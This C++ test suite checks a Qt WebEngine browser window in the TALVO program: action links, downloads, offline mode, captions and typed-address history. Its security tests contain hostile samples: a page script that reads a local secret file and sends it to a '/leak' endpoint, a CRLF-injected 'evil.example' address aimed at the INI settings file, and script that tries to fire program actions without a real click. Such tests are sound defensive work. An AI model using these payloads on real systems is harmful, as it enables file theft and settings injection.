// The browser window on the real engine against a real HTTP server: action
// and package links are run by the program and never loaded, a link opening
// a window opens one of ours (and an action link that does so closes it
// again), titles make tab captions and window menu entries, the Offline
// switch keeps the engine off the network, and links to files go to the
// link download with the engine's own download cancelled. The engine starts
// once for the whole suite.
#include "formietest.h"

#include "config/dformat.h"
#include "config/ini.h"
#include "packages/packagedispatch.h"
#include "ui/web/formchildie.h"
#include "ui/web/talvowebprofile.h"
#include "ui/widgets/windowmenus.h"
#include "web/downloadtofile.h"

#include <QAction>
#include <QComboBox>
#include <QDesktopServices>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QProgressBar>
#include <QTabWidget>
#include <QTemporaryDir>
#include <QUrlQuery>
#include <QWebEngineDownloadRequest>
#include <QWebEngineProfile>

TEST_F(FormIETest, ActionLinkRunsItsActionAndThePageStays)
{
    TFormIE* w = openWindow(QStringLiteral("links.html"));
    ASSERT_NE(w, nullptr);
    const QUrl before = w->CurrentChild()->Url();
    server().ClearRequests();
    // A room from a link: the parameter is upper-cased with the action.
    // Joining connects to a chat server: the user is asked first, with the
    // action and the page's host named.
    ASSERT_TRUE(userClick(w, "act"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !rooms.isEmpty(); }, 10000));
    EXPECT_EQ(rooms, QStringList{QStringLiteral("#LOBBY")});
    EXPECT_EQ(asked,
              QStringList{DFormat(BrowserText(50), {QStringLiteral("127.0.0.1"), QStringLiteral("AUTOCHAT #LOBBY")}) +
                          u'|' + BrowserText(51)});
    // The engine's cancelled navigation is over: the page and its state are
    // as before, no error shows, nothing went to the server.
    QTest::qWait(300);
    EXPECT_EQ(w->CurrentChild()->Url(), before);
    EXPECT_FALSE(w->CurrentChild()->Loading());
    EXPECT_FALSE(w->ActStop->isEnabled());
    EXPECT_FALSE(w->StatusLabel->text().startsWith(QLatin1String("Verbindung")))
        << w->StatusLabel->text().toStdString();
    EXPECT_EQ(w->PageControl->tabText(0), QStringLiteral("Links"));
    for (const QString& r : server().Requests())
        EXPECT_FALSE(r.contains(QLatin1String("ExecTALVOAction"), Qt::CaseInsensitive)) << r.toStdString();
    closeWindow(w);
}

TEST_F(FormIETest, UnknownActionShowsTheTimedNotice)
{
    TFormIE* w = openWindow(QStringLiteral("links.html"));
    ASSERT_NE(w, nullptr);
    const QUrl before = w->CurrentChild()->Url();
    ASSERT_TRUE(userClick(w, "unknown"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !popups.isEmpty(); }, 10000));
    EXPECT_EQ(popups, QStringList{QStringLiteral("Action \"FROBNICATE\" not found!|TALVO|1500")});
    QTest::qWait(200);
    EXPECT_EQ(w->CurrentChild()->Url(), before);
    closeWindow(w);
}

TEST_F(FormIETest, ModuleLinkInstallsThePackageAndStartsNothing)
{
    // The import the program wires in, with the question answered yes.
    QStringList asked, started;
    WebActionHooks().importPackage = [&](TPackageKind kind, const QUrl& url) {
        TPackageHooks h;
        h.ask = [&](const QString&, const QString& upper, const QString&) {
            asked << upper;
            return true;
        };
        h.startModule = [&](const QString& path, const QString&) {
            started << path;
            return true;
        };
        h.download = [](const QUrl& u, const QString& file, qint64 max) {
            return DownloadToFile(nullptr, u.toString(), file, nullptr, max);
        };
        return ImportPackageFromUrl(kind, url, h);
    };
    TFormIE* w = openWindow(QStringLiteral("links.html"));
    ASSERT_NE(w, nullptr);
    const QUrl before = w->CurrentChild()->Url();
    ASSERT_TRUE(userClick(w, "mod"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return tree->exists(QStringLiteral("modules/clock.tpi")); }, 20000));
    EXPECT_EQ(asked.size(), 1);
    EXPECT_TRUE(started.isEmpty()) << started.join(u',').toStdString();
    EXPECT_EQ(w->CurrentChild()->Url(), before);
    // Fetched once, by the import; the engine never asked for it.
    int fetched = 0;
    for (const QString& r : server().Requests())
        fetched += r.contains(QLatin1String("/bin/modules/clock.tma")) ? 1 : 0;
    EXPECT_EQ(fetched, 1);
    WebActionHooks().importPackage = nullptr;
    closeWindow(w);
}

TEST_F(FormIETest, NewWindowFromAPageIsOursAndAnActionOneClosesAgain)
{
    TFormIE* w = openWindow(QStringLiteral("links.html"));
    ASSERT_NE(w, nullptr);
    const int windowsBefore = TFormIE::Windows().size();

    // An ordinary page: a new browser window registered under our caption,
    // showing the page.
    ASSERT_TRUE(userClick(w, "blank"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return TFormIE::Windows().size() == windowsBefore + 1; }, 10000));
    TFormIE* opened = TFormIE::Windows().last();
    ASSERT_TRUE(QTest::qWaitFor([&] { return opened->CurrentChild()->Title() == QLatin1String("Plain"); }, 15000));
    EXPECT_TRUE(opened->CurrentChild()->Url().toString().endsWith(QLatin1String("/plain.html")));
    closeWindow(opened);
    ASSERT_TRUE(QTest::qWaitFor([&] { return TFormIE::Windows().size() == windowsBefore; }, 5000));

    // An action link with target _blank: the action runs, the window it
    // opened has nothing to show and goes again. The page answers late
    // which link was clicked (as a busy one does): the window has gone by
    // then, and the action still runs.
    int most = windowsBefore;
    TTalvoWebPage::SetInputAnswerDelayForTests(1500);
    ASSERT_TRUE(userClick(w, "blankact"));
    const auto track = [&] { most = std::max<int>(most, TFormIE::Windows().size()); };
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            track();
            return messengerOpened > 0;
        },
        15000));
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            track();
            return TFormIE::Windows().size() == windowsBefore;
        },
        10000));
    TTalvoWebPage::SetInputAnswerDelayForTests(0);
    EXPECT_EQ(most, windowsBefore + 1);
    EXPECT_EQ(messengerOpened, 1);

    // A page's script opens no window by itself.
    w->CurrentChild()->Page()->runJavaScript(QStringLiteral("window.open('plain.html')"));
    QTest::qWait(1500);
    EXPECT_EQ(TFormIE::Windows().size(), windowsBefore);

    closeWindow(w);
}

TEST_F(FormIETest, TitleMakesTabCaptionWindowCaptionAndMenuEntry)
{
    TFormIE* w = openWindow(QStringLiteral("plain.html"), QStringLiteral("Browser test"));
    ASSERT_NE(w, nullptr);
    EXPECT_TRUE(menu_getitems(3).contains(QStringLiteral("Plain"))) << menu_getitems(3).join(u',').toStdString();
    EXPECT_FALSE(menu_getitems(3).contains(QStringLiteral("Browser test")));
    const QString title = QStringLiteral("News of the week from the sample site: everything in one page");
    ASSERT_TRUE(loadIn(w, QStringLiteral("long.html")));
    ASSERT_TRUE(QTest::qWaitFor([&] { return w->CurrentChild()->Title() == title; }, 5000));
    EXPECT_EQ(w->PageControl->tabText(0), title.left(40) + QStringLiteral("..."));
    EXPECT_EQ(w->windowTitle(), title);
    // The one entry of the window follows the title, cut like the tab.
    const QString entry = title.left(40) + QStringLiteral("...");
    const QStringList items = menu_getitems(3);
    EXPECT_TRUE(items.contains(entry)) << items.join(u',').toStdString();
    EXPECT_FALSE(items.contains(QStringLiteral("Plain")));
    closeWindow(w);
    EXPECT_FALSE(menu_getitems(3).contains(entry));
}

// A title is text: its '&' is shown as one and is no mnemonic in the tab or
// the window menu, and a long one is cut there (the window caption keeps it
// whole).
TEST_F(FormIETest, TitleWithAmpersandsIsTextInTabAndMenu)
{
    TFormIE* w = openWindow(QStringLiteral("ampersand.html"));
    ASSERT_NE(w, nullptr);
    const QString title = QStringLiteral(
        "Tom & Jerry & Spike: the whole chase through the house, from the kitchen to the garden and back again");
    ASSERT_TRUE(QTest::qWaitFor([&] { return w->CurrentChild()->Title() == title; }, 5000));
    const QString cut = title.left(40) + QStringLiteral("...");
    EXPECT_EQ(w->CurrentChild()->Caption(), cut);
    EXPECT_EQ(w->PageControl->tabText(0), QString(cut).replace(u'&', QStringLiteral("&&")));
    EXPECT_EQ(w->windowTitle(), title);

    const QList<QAction*> entries = WindowMenus()->Menu(3)->actions();
    const auto mine =
        std::find_if(entries.begin(), entries.end(), [w](QAction* a) { return a->data().toLongLong() == w->Handle(); });
    ASSERT_NE(mine, entries.end());
    EXPECT_EQ((*mine)->text(), QString(cut).replace(u'&', QStringLiteral("&&")));
    EXPECT_TRUE(menu_getitems(3).contains(cut)) << menu_getitems(3).join(u',').toStdString();
    // No hot key comes from the title: the tab bar has no mnemonic for 'J'.
    const QKeySequence mnemonic = QKeySequence::mnemonic(w->PageControl->tabText(0));
    EXPECT_TRUE(mnemonic.isEmpty()) << mnemonic.toString().toStdString();
    closeWindow(w);
}

TEST(BrowserTabCaption, CutsAtFortyCharacters)
{
    const QString forty(40, u'x');
    const struct {
        QString title, caption;
    } cases[] = {
        {QString(), QString()},
        {QStringLiteral("Short"), QStringLiteral("Short")},
        {forty.left(39), forty.left(39)},
        // Forty or more: cut to forty, then "...".
        {forty, forty + QStringLiteral("...")},
        {forty + QStringLiteral("yz"), forty + QStringLiteral("...")},
    };
    for (const auto& c : cases)
        EXPECT_EQ(BrowserTabCaption(c.title), c.caption) << c.title.toStdString();
}

TEST_F(FormIETest, StatusShowsTheConnectionAndStopEndsIt)
{
    TFormIE* w = openWindow(QStringLiteral("plain.html"));
    ASSERT_NE(w, nullptr);
    EXPECT_EQ(w->StatusLabel->text(), QString());
    EXPECT_FALSE(w->ActStop->isEnabled());
    const QString hang = server().Url(QStringLiteral("/hang"));
    w->Navigate(QUrl(hang));
    ASSERT_TRUE(QTest::qWaitFor([&] { return w->ActStop->isEnabled(); }, 5000));
    EXPECT_EQ(w->StatusLabel->text(), QStringLiteral("Verbindung: ") + hang);
    EXPECT_TRUE(w->ProgressBar->isVisible());
    w->ActStop->trigger();
    ASSERT_TRUE(QTest::qWaitFor([&] { return !w->ActStop->isEnabled(); }, 5000));
    EXPECT_FALSE(w->ProgressBar->isVisible());
    closeWindow(w);
}

TEST_F(FormIETest, OfflineKeepsTheEngineOffTheNetworkAndTheUserWins)
{
    TFormIE* w = openWindow(QStringLiteral("plain.html"));
    ASSERT_NE(w, nullptr);
    EXPECT_EQ(w->OnlinePanel->text(), QStringLiteral("Online"));

    w->ActOffline->trigger();
    EXPECT_TRUE(TFormIE::UserOffline());
    EXPECT_EQ(w->OnlinePanel->text(), QStringLiteral("Offline"));
    server().ClearRequests();
    EXPECT_FALSE(loadIn(w, QStringLiteral("long.html?offline")));
    for (const QString& r : server().Requests())
        EXPECT_FALSE(r.contains(QLatin1String("offline"))) << r.toStdString();

    // The detector coming back does not override the user's switch.
    TFormIE::SetInternetState(false);
    TFormIE::SetInternetState(true);
    EXPECT_EQ(w->OnlinePanel->text(), QStringLiteral("Offline"));
    EXPECT_TRUE(BrowserOffline());

    w->ActOffline->trigger();
    EXPECT_EQ(w->OnlinePanel->text(), QStringLiteral("Online"));
    // The detector alone: offline while the internet is gone.
    TFormIE::SetInternetState(false);
    EXPECT_EQ(w->OnlinePanel->text(), QStringLiteral("Offline"));
    EXPECT_FALSE(w->ActOffline->isChecked());
    TFormIE::SetInternetState(true);
    EXPECT_EQ(w->OnlinePanel->text(), QStringLiteral("Online"));
    EXPECT_TRUE(loadIn(w, QStringLiteral("long.html?online")));
    closeWindow(w);
}

TEST_F(FormIETest, FileLinksGoToTheLinkDownloadNotTheEngine)
{
    TFormIE* w = openWindow(QStringLiteral("links.html"));
    ASSERT_NE(w, nullptr);
    const QUrl before = w->CurrentChild()->Url();
    server().ClearRequests();
    // A .zip link never reaches the engine.
    ASSERT_TRUE(userClick(w, "zip"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !downloads.isEmpty(); }, 10000));
    EXPECT_EQ(downloads, QStringList{server().Url(QStringLiteral("/files/archive.zip"))});
    for (const QString& r : server().Requests())
        EXPECT_FALSE(r.contains(QLatin1String("archive.zip"))) << r.toStdString();
    EXPECT_EQ(w->CurrentChild()->Url(), before);

    // A download the engine starts itself (the server says "attachment"
    // and proposes a name of its own) is cancelled and handed over by its
    // address: the page picks no file name.
    downloads.clear();
    ASSERT_TRUE(userClick(w, "attachment"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !downloads.isEmpty(); }, 10000));
    EXPECT_EQ(downloads, QStringList{server().Url(QStringLiteral("/disposition?n=100"))});
    QTest::qWait(300);
    EXPECT_EQ(w->CurrentChild()->Url(), before);
    closeWindow(w);
}

TEST_F(FormIETest, OnlyTheLinkTheUserFollowedRunsAnAction)
{
    TFormIE* w = openWindow(QStringLiteral("userlinks.html"));
    ASSERT_NE(w, nullptr);
    const QUrl before = w->CurrentChild()->Url();
    HandledNavigations handled(w->CurrentChild()->Page());

    // A click beside the link, and the page's script goes to the action
    // (the engine calls that a link click): stopped.
    ASSERT_TRUE(userClick(w, "spot"));
    ASSERT_TRUE(handled.waitFor(QStringLiteral("ExecTALVOAction=OPTIONS")));
    QTest::qWait(200);
    EXPECT_EQ(optionsOpened, 0);
    EXPECT_EQ(w->CurrentChild()->Url(), before);

    // A click in another window arms nothing here.
    TFormIE* other = openWindow(QStringLiteral("userlinks.html"));
    ASSERT_NE(other, nullptr);
    ASSERT_TRUE(userClick(other, "quiet"));
    handled.urls.clear();
    w->CurrentChild()->Page()->runJavaScript(QStringLiteral("location.href='/x?ExecTALVOAction=OPTIONS'"));
    ASSERT_TRUE(handled.waitFor(QStringLiteral("ExecTALVOAction=OPTIONS")));
    QTest::qWait(200);
    EXPECT_EQ(optionsOpened, 0);
    closeWindow(other);

    // The user's own click on the action link runs it, once.
    ASSERT_TRUE(userClick(w, "act"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return optionsOpened > 0; }, 10000));
    QTest::qWait(200);
    EXPECT_EQ(optionsOpened, 1);
    EXPECT_EQ(w->CurrentChild()->Url(), before);

    // So does Enter on the focused link.
    bool focused = false;
    w->CurrentChild()->Page()->runJavaScript(QStringLiteral("document.getElementById('act').focus()"),
                                             [&](const QVariant&) { focused = true; });
    ASSERT_TRUE(QTest::qWaitFor([&] { return focused; }, 10000));
    QTest::keyClick(w->CurrentChild()->View()->focusProxy(), Qt::Key_Return);
    ASSERT_TRUE(QTest::qWaitFor([&] { return optionsOpened > 1; }, 10000));
    EXPECT_EQ(optionsOpened, 2);
    closeWindow(w);
}

TEST_F(FormIETest, PageReachedByAClickCannotRunAnActionAsItLoads)
{
    TFormIE* w = openWindow(QStringLiteral("userlinks.html"));
    ASSERT_NE(w, nullptr);
    HandledNavigations handled(w->CurrentChild()->Page());
    // The click was for the page; its script goes to an action at once.
    ASSERT_TRUE(userClick(w, "next"));
    ASSERT_TRUE(handled.waitFor(QStringLiteral("ExecTALVOAction=OPTIONS")));
    QTest::qWait(200);
    EXPECT_EQ(optionsOpened, 0);
    EXPECT_TRUE(w->CurrentChild()->Url().toString().endsWith(QLatin1String("/autoaction.html")))
        << w->CurrentChild()->Url().toString().toStdString();
    closeWindow(w);
}

TEST_F(FormIETest, OnlyDownloadsTheUserAskedForReachTheSaveDialog)
{
    TFormIE* w = openWindow(QStringLiteral("userlinks.html"));
    ASSERT_NE(w, nullptr);
    int engineDownloads = 0;
    const auto c = QObject::connect(TalvoWebProfile(), &QWebEngineProfile::downloadRequested,
                                    [&](QWebEngineDownloadRequest*) { ++engineDownloads; });
    // A click beside the link, and the page's script clicks a download
    // link: the engine starts the download, the program drops it.
    ASSERT_TRUE(userClick(w, "dlspot"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return engineDownloads > 0; }, 10000));
    QTest::qWait(300);
    EXPECT_TRUE(downloads.isEmpty()) << downloads.join(u' ').toStdString();

    // The user's click on it goes on to the save dialog.
    ASSERT_TRUE(userClick(w, "dl"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !downloads.isEmpty(); }, 10000));
    EXPECT_EQ(downloads, QStringList{server().Url(QStringLiteral("/disposition?n=7"))});

    // So does a download the user's link reaches through a redirect.
    downloads.clear();
    ASSERT_TRUE(userClick(w, "redirdl"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !downloads.isEmpty(); }, 10000));
    EXPECT_EQ(downloads, QStringList{server().Url(QStringLiteral("/disposition?n=9"))});
    QObject::disconnect(c);
    closeWindow(w);
}

TEST_F(FormIETest, PageScriptCannotRunAnAction)
{
    // The page itself, not only a frame: its own script goes to an action
    // link, no click of the user's near (the engine calls it a link click
    // all the same).
    TFormIE* w = openWindow(QStringLiteral("plain.html"));
    ASSERT_NE(w, nullptr);
    const QUrl before = w->CurrentChild()->Url();
    HandledNavigations handled(w->CurrentChild()->Page());
    w->CurrentChild()->Page()->runJavaScript(QStringLiteral("location.href='/x?ExecTALVOAction=OPTIONS'"));
    ASSERT_TRUE(handled.waitFor(QStringLiteral("ExecTALVOAction=OPTIONS")));
    QTest::qWait(200);
    EXPECT_EQ(optionsOpened, 0);
    EXPECT_EQ(w->CurrentChild()->Url(), before);
    closeWindow(w);
}

TEST_F(FormIETest, FrameCannotRunAnAction)
{
    // A frame (maybe of another site) never drives the program, not even
    // right after the user's Enter in the page: the frame sends itself to
    // an OPTIONS action link.
    TFormIE* w = openWindow(QStringLiteral("framed.html"));
    ASSERT_NE(w, nullptr);
    HandledNavigations handled(w->CurrentChild()->Page());
    QTest::keyClick(w->CurrentChild()->View()->focusProxy(), Qt::Key_Return);
    w->CurrentChild()->Page()->runJavaScript(
        QStringLiteral("document.getElementById('frame').contentWindow.postMessage('go', '*')"));
    ASSERT_TRUE(handled.waitFor(QStringLiteral("ExecTALVOAction=OPTIONS")));
    QTest::qWait(200);
    EXPECT_EQ(optionsOpened, 0);
    closeWindow(w);
}

TEST_F(FormIETest, TypedAddressesAreKeptNewestFirst)
{
    TFormIE* w = openWindow(QStringLiteral("plain.html"));
    ASSERT_NE(w, nullptr);
    for (int i = 1; i <= TFormIE::kMaxTypedUrls + 5; ++i)
        TFormIE::AddTypedUrl(QStringLiteral("http://h%1.example/").arg(i));
    TFormIE::AddTypedUrl(QStringLiteral("http://h10.example/"));
    TFormIE::AddTypedUrl(QStringLiteral("http://evil.example/\r\n[Client]"));
    QStringList list = TFormIE::TypedUrls();
    ASSERT_EQ(list.size(), TFormIE::kMaxTypedUrls);
    EXPECT_EQ(list.first(), QStringLiteral("http://h10.example/"));
    EXPECT_EQ(list[1], QStringLiteral("http://h30.example/"));
    EXPECT_EQ(list.last(), QStringLiteral("http://h6.example/"));
    EXPECT_FALSE(list.join(u' ').contains(QLatin1String("evil")));

    // Typing an address loads it and puts it first in the combo box.
    w->URLCombo->setEditText(server().Url(QStringLiteral("/long.html")));
    emit w->URLCombo->lineEdit()->returnPressed();
    ASSERT_TRUE(QTest::qWaitFor([&] { return w->CurrentChild()->Title().startsWith(QLatin1String("News")); }, 15000));
    EXPECT_EQ(w->URLCombo->itemText(0), server().Url(QStringLiteral("/long.html")));
    EXPECT_EQ(IniReadString(QStringLiteral("Browser"), QStringLiteral("URL1")),
              server().Url(QStringLiteral("/long.html")));
    closeWindow(w);
}

TEST_F(FormIETest, MailLinkHandsTitleAndAddressToTheDesktop)
{
    TFormIE* w = openWindow(QStringLiteral("long.html"));
    ASSERT_NE(w, nullptr);
    ASSERT_TRUE(QTest::qWaitFor([&] { return w->CurrentChild()->Title().startsWith(QLatin1String("News")); }, 5000));
    MailCatcher catcher;
    QDesktopServices::setUrlHandler(QStringLiteral("mailto"), &catcher, "open");
    w->ActMailLink->trigger();
    QDesktopServices::unsetUrlHandler(QStringLiteral("mailto"));
    ASSERT_EQ(catcher.urls.size(), 1);
    const QUrl mail = catcher.urls.first();
    EXPECT_EQ(mail.scheme(), QStringLiteral("mailto"));
    EXPECT_TRUE(mail.path().isEmpty());
    const QUrlQuery query(mail);
    EXPECT_EQ(query.queryItemValue(QStringLiteral("subject"), QUrl::FullyDecoded), w->CurrentChild()->Title());
    EXPECT_EQ(query.queryItemValue(QStringLiteral("body"), QUrl::FullyDecoded),
              server().Url(QStringLiteral("/long.html")));
    closeWindow(w);
}

TEST_F(FormIETest, TheProfileKeepsItsDataInTheProgramDirectory)
{
    QWebEngineProfile* profile = TalvoWebProfile();
    EXPECT_EQ(profile, TalvoWebProfile());
    EXPECT_FALSE(profile->isOffTheRecord());
    EXPECT_EQ(QDir(profile->persistentStoragePath()).canonicalPath(),
              QDir(tree->path(QStringLiteral("Cache/browser"))).canonicalPath());
    EXPECT_TRUE(profile->cachePath().startsWith(profile->persistentStoragePath()));
    EXPECT_TRUE(profile->httpUserAgent().endsWith(BrowserUserAgentSuffix())) << profile->httpUserAgent().toStdString();
    EXPECT_TRUE(profile->httpUserAgent().contains(QLatin1String("Chrome/")));
}

// A page the user opened from the disk (Load) runs its scripts: it reads
// no other file of this machine (by XMLHttpRequest, fetch or a frame) and
// sends nothing to the network.
TEST_F(FormIETest, LocalPageReadsNoOtherLocalFile)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const auto write = [&](const QString& name, const QByteArray& bytes) {
        QFile f(dir.filePath(name));
        return f.open(QIODevice::WriteOnly) && f.write(bytes) == bytes.size();
    };
    ASSERT_TRUE(write(QStringLiteral("secret.txt"), "SECRET-4711\n"));
    const QByteArray leak = server().Url(QStringLiteral("/leak?")).toUtf8();
    ASSERT_TRUE(write(QStringLiteral("reader.html"), R"(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>reading</title></head><body>
<iframe id="frame" src="secret.txt"></iframe>
<script>
var got = {};
function report(what, text) {
  got[what] = String(text).trim() || 'nothing';
  if (Object.keys(got).length < 3) return;
  var all = 'xhr=' + got.xhr + ' fetch=' + got.fetch + ' frame=' + got.frame;
  new Image().src = ')" + leak + R"(' + encodeURIComponent(all);
  fetch(')" + leak + R"(' + encodeURIComponent(all)).catch(function () {});
  document.title = all;
}
try {
  var x = new XMLHttpRequest();
  x.open('GET', 'secret.txt');
  x.onload = function () { report('xhr', x.responseText); };
  x.onerror = function () { report('xhr', 'blocked'); };
  x.send();
} catch (e) { report('xhr', 'blocked'); }
fetch('secret.txt').then(function (r) { return r.text(); })
  .then(function (t) { report('fetch', t); }, function () { report('fetch', 'blocked'); });
window.onload = function () {
  var text;
  try { text = document.getElementById('frame').contentDocument.body.innerText; } catch (e) { text = 'blocked'; }
  report('frame', text || 'blocked');
};
</script></body></html>
)"));
    TFormIE* w = openWindow(QStringLiteral("plain.html"));
    ASSERT_NE(w, nullptr);
    server().ClearRequests();
    w->Navigate(QUrl::fromLocalFile(dir.filePath(QStringLiteral("reader.html"))));
    ASSERT_TRUE(QTest::qWaitFor([&] { return w->CurrentChild()->Title().startsWith(QLatin1String("xhr=")); }, 15000))
        << w->CurrentChild()->Title().toStdString();
    const QString seen = w->CurrentChild()->Title();
    EXPECT_EQ(seen, QStringLiteral("xhr=blocked fetch=blocked frame=blocked"));
    EXPECT_FALSE(seen.contains(QLatin1String("SECRET")));
    QTest::qWait(500);
    for (const QString& r : server().Requests())
        EXPECT_FALSE(r.contains(QLatin1String("/leak"))) << r.toStdString();
    closeWindow(w);
}

// What the user does, and the page's script going to an action link right
// then: no action runs, nothing is asked. The user's own click or Enter on
// an action link that connects asks first, naming the action and the host.
TEST_F(FormIETest, ScriptCannotRunAnActionAfterTheUsersInputElsewhere)
{
    const QString hostile = server().Root() + QStringLiteral("/hostileinput.html");
    QFile page(hostile);
    ASSERT_TRUE(page.open(QIODevice::WriteOnly));
    page.write(R"html(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Hostile input</title>
<style>div, input { display: block; height: 30px; margin: 4px; }</style></head>
<body>
<input id="now" type="text" onkeydown="if (event.key == 'Enter') location.href = '/x?ExecTALVOAction=CONNECT'">
<input id="later" type="text"
  onkeyup="if (event.key == 'Enter') setTimeout(function () { location.href = '/x?ExecTALVOAction=AUTOCHAT?%23lobby'; }, 300)">
<div id="opener" onclick="window.open('/x?ExecTALVOAction=CONNECT')">Not a link: the script opens an action</div>
<p><a id="decoy" href="plain.html"
  onclick="event.preventDefault(); location.href = '/x?ExecTALVOAction=CONNECT'">An ordinary link</a></p>
<p><a id="connect" href="/x?ExecTALVOAction=CONNECT">Connect</a></p>
</body></html>
)html");
    page.close();
    TFormIE* w = openWindow(QStringLiteral("hostileinput.html"));
    ASSERT_NE(w, nullptr);
    const QUrl before = w->CurrentChild()->Url();
    const auto enterIn = [w](const char* id) {
        bool focused = false;
        w->CurrentChild()->Page()->runJavaScript(QStringLiteral("document.getElementById('%1').focus()").arg(id),
                                                 [&](const QVariant&) { focused = true; });
        if (!QTest::qWaitFor([&] { return focused; }, 10000))
            return false;
        QTest::keyClick(w->CurrentChild()->View()->focusProxy(), Qt::Key_Return);
        return true;
    };
    const struct {
        const char* what;
        std::function<bool()> act;
    } rows[] = {
        {"Enter in a text field, the action at once", [&] { return enterIn("now"); }},
        {"Enter in a text field, the action a moment later", [&] { return enterIn("later"); }},
        {"a click beside any link, a window opened on the action", [&] { return userClick(w, "opener"); }},
        {"a click on an ordinary link whose script goes to the action", [&] { return userClick(w, "decoy"); }},
    };
    const int windows = TFormIE::Windows().size();
    for (const auto& row : rows) {
        SCOPED_TRACE(row.what);
        connects = 0;
        rooms.clear();
        asked.clear();
        ASSERT_TRUE(row.act());
        // The navigation comes (in this page or in the window the script
        // opened); give the program time to act on it.
        QTest::qWait(2500);
        EXPECT_EQ(connects, 0);
        EXPECT_TRUE(rooms.isEmpty()) << rooms.join(u' ').toStdString();
        EXPECT_TRUE(asked.isEmpty()) << asked.join(u'\n').toStdString();
        EXPECT_EQ(w->CurrentChild()->Url(), before);
        QTest::qWaitFor([&] { return TFormIE::Windows().size() == windows; }, 5000);
    }

    // The user's own click on the action link: asked, and No leaves it.
    const QString question =
        DFormat(BrowserText(50), {QStringLiteral("127.0.0.1"), QStringLiteral("CONNECT")}) + u'|' + BrowserText(51);
    askAnswer = false;
    ASSERT_TRUE(userClick(w, "connect"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !asked.isEmpty(); }, 10000));
    EXPECT_EQ(asked, QStringList{question});
    EXPECT_EQ(connects, 0);
    // Yes connects, once per click; so does Enter on the focused link.
    askAnswer = true;
    ASSERT_TRUE(userClick(w, "connect"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return connects == 1; }, 10000));
    ASSERT_TRUE(enterIn("connect"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return connects == 2; }, 10000));
    QTest::qWait(300);
    EXPECT_EQ(connects, 2);
    EXPECT_EQ(asked.size(), 3);
    EXPECT_EQ(w->CurrentChild()->Url(), before);
    closeWindow(w);
}
